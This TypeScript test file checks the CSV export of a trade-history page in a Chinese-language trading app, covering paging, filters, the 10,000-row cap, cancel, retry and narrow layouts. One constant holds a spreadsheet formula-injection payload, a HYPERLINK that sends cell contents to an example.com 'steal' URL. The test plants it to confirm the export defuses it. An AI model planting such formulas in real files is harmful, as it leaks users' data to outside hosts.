import dayjs from 'dayjs';
import type { Download, Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import type { Trade } from '../src/api/accounts';
import { readCsv } from './support/csv';
import { DEMO_LOGIN } from '../server/db/seed';
import { expectAccessible, screenshotBothThemes, useApp, waitForSheetOpen, waitForToast, until } from './support/harness';
import { optionSheet } from './support/optionSheet';
import { apiGet } from './support/signedIn';

const app = useApp();

const RUNNING = '1';
const TRADES_PATH = `/api/user/accounts/${RUNNING}/trades`;
const HEADER = ['本地时间', 'UTC 时间', '交易对', '方向', '价格', '数量', '金额'];
const FORMULA = '=HYPERLINK("http://example.com/steal?x="&A1,"点我")';

/** Every trade the server holds for the filter, read as raw JSON pages of 100. */
async function serverTrades(token: string, filter: Record<string, string> = {}): Promise<Trade[]> {
  const trades: Trade[] = [];
  // The loop has no bound of its own and ends when the server says has_next is false: 250 trades
  // take pages of 100, 100 and 50.
  for (let page = 1; ; page += 1) {
    const query = new URLSearchParams({ page: String(page), page_size: '100', ...filter });
    const answer = await apiGet<{ items: Trade[]; has_next: boolean }>(app, token, `/user/accounts/${RUNNING}/trades?${query}`);
    trades.push(...answer.items);
    if (!answer.has_next) return trades;
  }
}

/** The row a spreadsheet must read for a trade: its figures exactly as sent, a formula made text. */
function expectedRow(trade: Trade): string[] {
  // A spreadsheet may run a cell that starts with one of these characters as a formula; a leading
  // apostrophe makes it text. "=A1" becomes "'=A1", while "BTCUSDT" stays as it is.
  const symbol = /^[=+\-@\t\r]/.test(trade.symbol) ? `'${trade.symbol}` : trade.symbol;
  // The first column is in the time zone of the test process, the second is the same instant in
  // UTC, so the rows match only while the page's local time agrees with this process.
  return [
    dayjs(trade.transact_time).format('YYYY-MM-DD HH:mm:ss'),
    new Date(trade.transact_time).toISOString(),
    symbol,
    trade.side === 'BUY' ? '买入' : '卖出',
    trade.price,
    trade.quantity,
    trade.amount,
  ];
}

async function openHistory(token: string, width?: number, storage: Record<string, string> = {}): Promise<Page> {
  const page = await app.newPage({ storage: { user_token: token, selected_account_id: RUNNING, ...storage } });
  if (width) await page.setViewportSize({ width, height: 720 });
  await page.goto('/history');
  // The first card shows that the list has loaded, so faults set after this call meet the export's
  // requests and not the first load.
  await cards(page).first().waitFor();
  return page;
}

const cards = (page: Page) => page.getByRole('region', { name: '成交记录' }).getByRole('listitem');
const exportButton = (page: Page) => page.getByRole('button', { name: '导出成交记录' });
const exportSheet = (page: Page) => page.getByRole('dialog', { name: '导出成交记录' });

async function downloadedText(download: Download): Promise<string> {
  const stream = await download.createReadStream();
  const chunks: Buffer[] = [];
  for await (const chunk of stream) chunks.push(chunk as Buffer);
  // Chunks are joined before decoding, since a Chinese character cut between two chunks would be
  // garbled if each were decoded alone.
  return Buffer.concat(chunks).toString('utf8');
}

async function exportAndDownload(page: Page): Promise<{ name: string; bytes: Buffer; text: string }> {
  // The wait for the download starts together with the click; begun afterwards, it could miss a
  // quick download and hang.
  const [download] = await Promise.all([page.waitForEvent('download'), exportButton(page).click()]);
  const text = await downloadedText(download);
  return { name: download.suggestedFilename(), bytes: Buffer.from(text, 'utf8'), text };
}

async function choose(page: Page, chipName: string, action: string): Promise<void> {
  await page.getByRole('group', { name: '筛选' }).getByRole('button', { name: chipName }).click();
  await optionSheet(page).getByRole('radio', { name: action, exact: true }).click();
  // The sheet must be gone before the next choice, or that choice could find the old sheet's
  // options.
  await until(async () => expect(await optionSheet(page).count()).toBe(0));
}

function exportPages(requests: readonly { path: string; query: string }[]): string[] {
  // Keeps the requests for pages of 100, so reads of the same path with another page size do not
  // count as export pages. The order of the log is kept.
  return requests
    .filter((request) => request.path === TRADES_PATH && new URLSearchParams(request.query).get('page_size') === '100')
    .map((request) => new URLSearchParams(request.query).get('page') ?? '');
}

describe('exporting the trade history', () => {
  it("writes every trade of the running account, pages of 100, row by row as the server sent them, a formula pair made text", async () => {
    const token = await app.tokenOf(DEMO_LOGIN);
    const [newest] = await serverTrades(token);
    // Plants the formula in the newest trade, then reads the trades again so that the expected
    // rows hold it; being the newest, it must come out as the first row.
    await app.devRequest('PATCH', `/__dev/trades/${newest?.id}`, { symbol: FORMULA });
    const expected = await serverTrades(token);
    expect(expected.length).toBeGreaterThan(200);
    // The reads above also ask for pages of 100 on the same path, and left in the log they would
    // be counted as export pages.
    await app.clearRequests();

    const page = await openHistory(token);
    const { name, text } = await exportAndDownload(page);

    expect(name).toMatch(/^trades-主账户-\d{8}-\d{4}\.csv$/);
    // The file opens with a byte order mark, by which spreadsheets recognise UTF-8. It is cut off
    // before parsing, or it would stick to the first header cell.
    expect(text.charCodeAt(0)).toBe(0xfeff);
    const [header, ...rows] = readCsv(text.slice(1));
    expect(header).toEqual(HEADER);
    expect(rows).toEqual(expected.map(expectedRow));
    expect(rows[0]?.[2]).toBe(`'${FORMULA}`);
    // Pages must be asked for once each and in order: 250 trades would give '1', '2', '3' and no
    // fourth request.
    expect(exportPages(await app.requests(TRADES_PATH))).toEqual(Array.from({ length: Math.ceil(expected.length / 100) }, (_, index) => String(index + 1)));

    await exportSheet(page).getByText(`已导出 ${expected.length} 条成交记录`).waitFor();
    await page.getByRole('button', { name: '完成' }).click();
    await until(async () => expect(await exportSheet(page).count()).toBe(0));
    // Closing the sheet must hand the focus back to the button that opened it, for keyboard and
    // screen reader users.
    expect(await exportButton(page).evaluate((button) => button === document.activeElement)).toBe(true);
  });

  it('writes only the trades under the filters in force, and its name says which; the figures are real in discreet mode too', async () => {
    const token = await app.tokenOf(DEMO_LOGIN);
    const { months } = await apiGet<{ months: string[] }>(app, token, `/user/accounts/${RUNNING}/trades/facets`);
    const page = await openHistory(token, undefined, { discreet_mode: 'on' });
    await choose(page, '全部币种', 'ETHUSDT');
    await choose(page, '全部方向', '卖出');
    const everyEthSell = await serverTrades(token, { symbol: 'ETHUSDT', side: 'SELL' });
    // Takes the first listed month that holds an ETHUSDT sale, so that the three filters together
    // still leave trades to export.
    const month = months.find((candidate) => everyEthSell.some((trade) => trade.transact_time.startsWith(candidate))) ?? '';
    const [year, monthNumber] = month.split('-');
    // The option shows the month without a leading zero, so "03" has to become 3.
    await choose(page, '全部月份', `${year}年${Number(monthNumber)}月`);
    await cards(page).first().waitFor();
    const lastDay = dayjs(`${month}-01T00:00:00Z`).add(1, 'month').subtract(1, 'millisecond').toISOString();
    const expected = await serverTrades(token, { symbol: 'ETHUSDT', side: 'SELL', start_at: `${month}-01T00:00:00.000Z`, end_at: lastDay });
    expect(expected.length).toBeGreaterThan(0);

    const { name, text } = await exportAndDownload(page);

    // The name puts the month before the side, although the side was chosen first: its order is
    // fixed and does not follow the clicks.
    expect(name).toMatch(new RegExp(`^trades-主账户-ETHUSDT-${month}-卖出-\\d{8}-\\d{4}\\.csv$`));
    expect(readCsv(text.slice(1)).slice(1)).toEqual(expected.map(expectedRow));
  });

  it('stops at 10,000 trades, the newest, and says so', async () => {
    // These come on top of the seeded trades, which takes the account past the limit; the slice
    // below keeps the newest because the server lists newest first.
    await app.devRequest('POST', `/__dev/accounts/${RUNNING}/trades`, { count: 10_000 });
    const token = await app.tokenOf(DEMO_LOGIN);
    const expected = (await serverTrades(token)).slice(0, 10_000);
    await app.clearRequests();
    const page = await openHistory(token);

    const { text } = await exportAndDownload(page);

    expect(readCsv(text.slice(1)).slice(1)).toEqual(expected.map(expectedRow));
    // 10,000 trades at 100 a page make 100 requests, so the export must stop at the limit without
    // asking for page 101.
    expect(exportPages(await app.requests(TRADES_PATH))).toHaveLength(100);
    await exportSheet(page).getByText('已导出 10,000 条成交记录').waitFor();
    expect(await exportSheet(page).getByText('已达上限 10,000 条：只导出了最新的 10,000 条，更早的成交未导出。可按月份筛选后分次导出。').isVisible()).toBe(true);
  });

  it('a cancel in the middle writes nothing, says so and leaves the list as it was', async () => {
    const token = await app.tokenOf(DEMO_LOGIN);
    const page = await openHistory(token);
    const shownBefore = await cards(page).allInnerTexts();
    // Each export page takes a while, so the cancel falls between two of them.
    await app.fault({ method: 'GET', path: TRADES_PATH, delayMs: 700, times: 10 });
    const downloads: Download[] = [];
    page.on('download', (download) => downloads.push(download));

    await exportButton(page).click();
    await waitForSheetOpen(exportSheet(page));
    // The first page has arrived and the delayed second is under way, which puts the cancel in the
    // middle of the export.
    await exportSheet(page).getByText('已读取 100 条').waitFor();
    await exportSheet(page).getByRole('button', { name: '取消' }).click();

    await waitForToast(page, '已取消导出，未生成文件');
    await until(async () => expect(await exportSheet(page).count()).toBe(0));
    const pagesAtCancel = exportPages(await app.requests(TRADES_PATH));
    // This is longer than two of the 700 ms delays, so an export still running would have asked
    // for another page by now.
    await page.waitForTimeout(1500);
    expect(exportPages(await app.requests(TRADES_PATH))).toEqual(pagesAtCancel);
    expect(pagesAtCancel.length).toBeLessThan(4);
    expect(downloads).toEqual([]);
    expect(await cards(page).allInnerTexts()).toEqual(shownBefore);
  });

  it('a failed page writes nothing, says what happened, and the retry exports', async () => {
    const token = await app.tokenOf(DEMO_LOGIN);
    const page = await openHistory(token);
    // Set after the list has loaded, so the export's first request takes the only 503 and the
    // retry gets a normal answer.
    await app.fault({ method: 'GET', path: TRADES_PATH, status: 503, times: 1 });
    const downloads: Download[] = [];
    page.on('download', (download) => downloads.push(download));

    await exportButton(page).click();
    await exportSheet(page).getByText('读取成交记录失败：服务暂时不可用，请稍后再试，未生成文件').waitFor();
    expect(downloads).toEqual([]);
    await expectAccessible(page);

    const [download] = await Promise.all([page.waitForEvent('download'), exportSheet(page).getByRole('button', { name: '重试' }).click()]);
    expect(readCsv((await downloadedText(download)).slice(1)).length).toBeGreaterThan(200);
  });

  it('the progress sheet and its outcome at 320 and 390 px, in both themes', async () => {
    const token = await app.tokenOf(DEMO_LOGIN);
    // A very long account name puts the narrow layouts under strain; the last check in the loop
    // fails if the page then scrolls sideways.
    await fetch(`${app.baseUrl()}/api/user/accounts/${RUNNING}`, {
      method: 'PATCH',
      headers: { 'content-type': 'application/json', authorization: `Bearer ${token}` },
      body: JSON.stringify({ name: '这是一个名字非常非常长的币安量化交易主账户' }),
    });
    for (const width of [320, 390]) {
      const page = await openHistory(token, width);
      await screenshotBothThemes(page, `history-export-progress-${width}`, async (shown) => {
        await shown.reload();
        await cards(shown).first().waitFor();
        // Armed after the reload and the first card, so the gate holds the export's request and
        // not the list's. The sheet then stands still at 0 trades read while it is captured.
        await app.fault({ method: 'GET', path: TRADES_PATH, gate: `held-${width}`, times: 1 });
        await exportButton(shown).click();
        await waitForSheetOpen(exportSheet(shown));
        await exportSheet(shown).getByText('已读取 0 条').waitFor();
      });
      // Lets the held request finish and drops any unused fault, so that the exports of the second
      // capture run to their end.
      await app.openGate(`held-${width}`);
      await app.clearFaults();
      await screenshotBothThemes(page, `history-export-done-${width}`, async (shown) => {
        await shown.reload();
        await cards(shown).first().waitFor();
        await Promise.all([shown.waitForEvent('download'), exportButton(shown).click()]);
        await waitForSheetOpen(exportSheet(shown));
        await exportSheet(shown).getByText(/^已导出 \d+ 条成交记录$/).waitFor();
      });
      expect(await page.evaluate(() => document.documentElement.scrollWidth <= window.innerWidth)).toBe(true);
    }
  });
});
